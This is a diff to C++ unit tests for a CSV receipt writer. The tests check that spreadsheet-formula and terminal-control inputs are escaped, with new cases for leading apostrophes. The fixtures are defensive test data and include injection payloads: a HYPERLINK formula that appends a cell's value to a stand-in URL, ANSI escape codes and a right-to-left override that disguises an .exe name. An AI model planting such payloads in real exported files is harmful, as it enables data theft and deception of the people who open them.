@@ -68,6 +68,9 @@ TEST(Receipt, ReadsBackThroughTheCsvReader) {
          ReceiptResult::registered, "", ""},
         {5, "@SUM(1+1)", "+lee@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
         {6, "\uFF1D1+1", "park@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
+        // Apostrophes before a formula's start were typed, not a guard: the reader takes one off.
+        {7, "'=SUM(1+1)", "''@choi@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
+        {8, "'Kim's", "'jung@example.com", "10.0.0.1", ReceiptResult::registered, "", ""},
     };
 
     ASSERT_EQ(user_list::write_receipt(path, lines), std::nullopt);
@@ -83,7 +86,9 @@ TEST(Receipt, ReadsBackThroughTheCsvReader) {
                                 {"홍길동", "hong@example.com"},
                                 {"=HYPERLINK(\"http://a.example/?\"&C4,\"확인\")", "-kim@example.com"},
                                 {"@SUM(1+1)", "+lee@example.com"},
-                                {"\uFF1D1+1", "park@example.com"}}));
+                                {"\uFF1D1+1", "park@example.com"},
+                                {"'=SUM(1+1)", "''@choi@example.com"},
+                                {"'Kim's", "'jung@example.com"}}));
 }
 
 // What a spreadsheet would run, and what a terminal would obey, is written as text.
@@ -98,7 +103,7 @@ TEST(Receipt, NeverHandsASpreadsheetAFormulaNorATerminalAControl) {
               bom + header +
                   "1,\"'=HYPERLINK(\"\"http://a.example/\"\")\",'@kim@example.com,10.0.0.1,실패,"
                   "'-1 복합기 화면: \\x1B[2J\\x07\\u202Etxt.exe,\r\n"
-                  "2,'+\uFF0B,'\uFF20lee@example.com,10.0.0.1,등록됨,'=not a guard,\r\n");
+                  "2,'+\uFF0B,'\uFF20lee@example.com,10.0.0.1,등록됨,''=not a guard,\r\n");
 }
 
 TEST(Receipt, AFileThatCannotBeWrittenSaysWhy) {
